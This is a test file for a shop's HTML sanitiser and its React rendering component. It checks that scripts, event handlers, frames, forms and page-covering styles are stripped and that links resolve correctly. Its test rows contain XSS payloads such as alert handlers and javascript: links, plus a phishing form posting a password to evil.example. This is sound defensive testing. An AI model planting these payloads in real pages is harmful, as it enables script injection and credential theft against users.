/*
 * Runs the shop HTML sanitiser on plain strings first, then through the component that draws its
 * result. The string tests check what is removed, which markup and styles survive, and how link
 * addresses are rewritten. The component tests click links and read which addresses reached a fake
 * launcher. The backend address and the launcher are shared settings that a test puts in place
 * before rendering, and they are reset after every test.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { CONFIG_VARIANTS } from '../../../dev-backend/src/routes/testing_routes';
import type { ShopConfig } from '../../../dev-backend/src/store';
import { FakeUrlLauncher, installUrlLauncher } from '../../platform/url_launcher';
import { SafeHtml, sanitizeShopHtml } from './safe_html';

// Both settings outlive a single test: a backend address left stubbed would change how the next
// test's relative links resolve.
afterEach(() => {
  installUrlLauncher(null);
  vi.unstubAllEnvs();
});

function hostileSample(): string {
  // The empty config is a cast to satisfy the type. If the variant set no about_us, String would
  // give 'undefined', which the checks for kept text would catch.
  const change = CONFIG_VARIANTS.hostile_pages({} as ShopConfig);
  return String(change.about_us);
}

describe('sanitizeShopHtml', () => {
  // In each row every text in gone must be absent and kept must be present. A removed tag can
  // leave its text behind: in the password row the form, input and button tags go, so the
  // paragraph and the words 'Sign in' end up side by side. An empty kept is found in any string,
  // so those rows check absence only.
  it.each([
    { name: 'a script', html: '<p>Hi</p><script>window.hit = 1</script>', gone: ['<script', 'window.hit'], kept: '<p>Hi</p>' },
    { name: 'an event handler', html: '<p onclick="alert(1)">Tap</p><img src="a.png" onerror="alert(2)">', gone: ['onclick', 'onerror', 'alert'], kept: 'Tap' },
    { name: 'a javascript: link', html: '<a href="javascript:alert(1)">Prize</a>', gone: ['javascript:', 'href'], kept: 'Prize' },
    { name: 'a mixed-case script link', html: '<a href=" JaVaScRiPt:alert(1)">Prize</a>', gone: ['alert', 'href'], kept: 'Prize' },
    { name: 'an iframe', html: '<iframe src="https://evil.example"></iframe><p>after</p>', gone: ['<iframe', 'evil.example'], kept: '<p>after</p>' },
    { name: 'a srcdoc frame', html: '<iframe srcdoc="<script>1</script>"></iframe>', gone: ['<iframe', 'srcdoc'], kept: '' },
    { name: 'frames, objects and embeds', html: '<frameset><frame src="x"></frameset><object data="x.swf"></object><embed src="y.swf">', gone: ['<frame', '<object', '<embed'], kept: '' },
    { name: 'a base that would redirect relative links', html: '<base href="https://evil.example/"><a href="/help">Help</a>', gone: ['<base', 'evil.example'], kept: 'Help' },
    { name: 'a form button taking over an action', html: '<form><button formaction="javascript:alert(1)">Go</button></form>', gone: ['formaction', 'javascript:'], kept: 'Go' },
    {
      name: 'a form posting a typed password to another site',
      html: '<form action="https://evil.example/steal" method="post"><p>Your session expired</p><input type="password" name="pw"><button type="submit">Sign in</button></form>',
      gone: ['<form', '<input', '<button', 'evil.example', 'type="password"'],
      kept: '<p>Your session expired</p>Sign in',
    },
    {
      name: 'the other form controls and a modal dialog',
      html: '<select><optgroup><option>One</option></optgroup></select><textarea>typed</textarea><fieldset><output>3</output></fieldset><datalist><option value="z"></option></datalist><dialog open>Pay now</dialog><label form="f">Card</label>',
      gone: ['<select', '<optgroup', '<option', '<textarea', '<fieldset', '<output', '<datalist', '<dialog', 'form='],
      kept: 'Pay now',
    },
    { name: 'a style sheet that reaches past the box', html: '<style>body { visibility: hidden }</style><svg><style>*{position:fixed}</style></svg><p>Text</p>', gone: ['<style', 'visibility', 'fixed'], kept: '<p>Text</p>' },
    {
      name: 'a fixed block covering the whole app',
      html: '<div style="position:fixed; inset:0; z-index:99999; background:#fff">Sign in again</div>',
      gone: ['position', 'fixed'],
      kept: 'Sign in again',
    },
    { name: 'a sticky bar', html: '<div style="position: sticky; top: 0">Offer</div>', gone: ['position', 'sticky'], kept: 'Offer' },
    { name: 'a position hidden behind a variable', html: '<div style="--where: fixed; position: var(--where)">Offer</div>', gone: ['position', 'var('], kept: 'Offer' },
  ])('removes $name', ({ html, gone, kept }) => {
    const clean = sanitizeShopHtml(html);
    // The comparison is case-sensitive, which is why the mixed-case link row looks for 'alert' and
    // 'href' and not for a lower-case scheme.
    for (const text of gone) expect(clean).not.toContain(text);
    expect(clean).toContain(kept);
  });

  it('keeps positions that stay inside the box, and the rest of a style', () => {
    // One element for each outcome: relative and absolute are in the kept set, so their style text
    // comes through unchanged, while fixed loses that one property and keeps its colour.
    const clean = sanitizeShopHtml('<p style="position: relative; color: red">A</p><span style="position: absolute; top: 0px">B</span><b style="position:fixed; color: blue">C</b>');
    expect(clean).toContain('style="position: relative; color: red"');
    expect(clean).toContain('style="position: absolute; top: 0px"');
    // Removing a property makes the DOM write the style text anew, so a closing semicolon may or
    // may not appear.
    expect(clean).toMatch(/<b style="color: blue;?">C<\/b>/);
  });

  it.each([
    { href: '/pages/terms', to: 'https://api.shop.test/pages/terms' },
    { href: 'help', to: 'https://api.shop.test/shop/help' },
    { href: '../refunds?x=1', to: 'https://api.shop.test/refunds?x=1' },
    { href: '//cdn.shop.test/guide', to: 'https://cdn.shop.test/guide' },
    { href: 'https://tavrix.example/help', to: 'https://tavrix.example/help' },
  ])('resolves the link $href against the backend, not the app', ({ href, to }) => {
    // The base already ends in a slash and the sanitiser appends one of its own, yet 'help' must
    // come out as /shop/help with a single slash between.
    vi.stubEnv('VITE_BASE_URL', 'https://api.shop.test/shop/');
    const clean = sanitizeShopHtml(`<a href="${href}">Link</a><map><area href="${href}" alt="Area"></map>`);
    const page = new DOMParser().parseFromString(clean, 'text/html');
    // Reads the attribute and not the href property, because the property would resolve a relative
    // address by itself and hide one left unresolved. The result is listed twice since a and area
    // must be treated alike.
    expect([...page.querySelectorAll('a, area')].map((link) => link.getAttribute('href'))).toEqual([to, to]);
  });

  it('keeps the shop\'s ordinary markup and marks links to open in a new window', () => {
    const clean = sanitizeShopHtml('<h2>Refunds</h2><ul><li><strong>7 days</strong></li></ul><a href="https://tavrix.example/help">Help</a>');
    expect(clean).toContain('<h2>Refunds</h2><ul><li><strong>7 days</strong></li></ul>');
    expect(clean).toContain('href="https://tavrix.example/help"');
    // The input has neither target nor rel; the sanitiser's hook adds both to every link.
    expect(clean).toContain('target="_blank"');
    expect(clean).toContain('rel="noopener noreferrer"');
  });

  it('leaves nothing runnable of the development backend\'s hostile page', () => {
    const clean = sanitizeShopHtml(hostileSample());
    // The whitespace before 'on' ties that part of the pattern to the start of an attribute name,
    // so a word that merely contains 'on' does not match.
    expect(clean).not.toMatch(/<script|<iframe|\son\w+=|javascript:/i);
    // An empty result would pass the check above, so the page's harmless text and link must still
    // be there.
    expect(clean).toContain('About Tavrix');
    expect(clean).toContain('https://tavrix.example/help');
  });
});

describe('SafeHtml', () => {
  it('draws no element that can run code, and opens links outside the app', () => {
    const launcher = new FakeUrlLauncher();
    installUrlLauncher(launcher);
    const { container } = render(<SafeHtml html={hostileSample()} />);

    expect(container.querySelector('script, iframe, frame, object, embed')).toBeNull();
    // React attaches its click handler as a listener and writes no attribute, so any name starting
    // with 'on' could only have come from the shop's HTML.
    for (const element of container.querySelectorAll('*')) {
      expect(element.getAttributeNames().filter((name) => name.startsWith('on'))).toEqual([]);
    }

    // Stripped of its address, the prize link goes nowhere.
    fireEvent.click(screen.getByText('Claim your prize'));
    // The click handler does find the anchor, but without an href attribute its href property is
    // '', and the handler returns before asking for anything to be opened.
    expect(launcher.opened).toEqual([]);

    // An anchor has the link role only while it has an href, so finding it by role also shows that
    // its address survived.
    const help = screen.getByRole('link', { name: 'Help centre' });
    // fireEvent returns false when the default (navigating this window) was prevented.
    expect(fireEvent.click(help)).toBe(false);
    // Read without waiting: the launcher has to be called during the click itself.
    expect(launcher.opened).toEqual(['https://tavrix.example/help']);
  });

  it('opens a link when a child of it is tapped, with a relative address made absolute', () => {
    const launcher = new FakeUrlLauncher();
    installUrlLauncher(launcher);
    render(<SafeHtml html={'<p>Read the <a href="/pages/privacy-policy"><strong>policy</strong></a></p>'} />);
    // The click lands on the strong element, and the handler climbs from there to the nearest
    // enclosing link.
    fireEvent.click(screen.getByText('policy'));
    // No backend address is stubbed here, so the relative link resolves against the window's own
    // origin.
    expect(launcher.opened).toEqual([`${window.location.origin}/pages/privacy-policy`]);
    // This text belongs to the paragraph outside the link, so the handler finds no link and the
    // count stays at one.
    fireEvent.click(screen.getByText(/Read the/));
    expect(launcher.opened).toHaveLength(1);
  });

  it('opens relative links on the backend, and no page of the app itself', () => {
    // Must be set before rendering, because addresses are made absolute while the HTML is
    // sanitised and not when a link is clicked.
    vi.stubEnv('VITE_BASE_URL', 'https://api.shop.test');
    const launcher = new FakeUrlLauncher();
    installUrlLauncher(launcher);
    render(<SafeHtml html={`<a href="/pages/terms">Terms</a> <a href="${window.location.origin}/">Home</a>`} />);
    fireEvent.click(screen.getByText('Terms'));
    // The window must not navigate to the app's own address either. The handler cancels the click
    // and passes the address on as with any link; it is refused further along, so only the Terms
    // address is recorded.
    expect(fireEvent.click(screen.getByText('Home'))).toBe(false);
    expect(launcher.opened).toEqual(['https://api.shop.test/pages/terms']);
  });
});
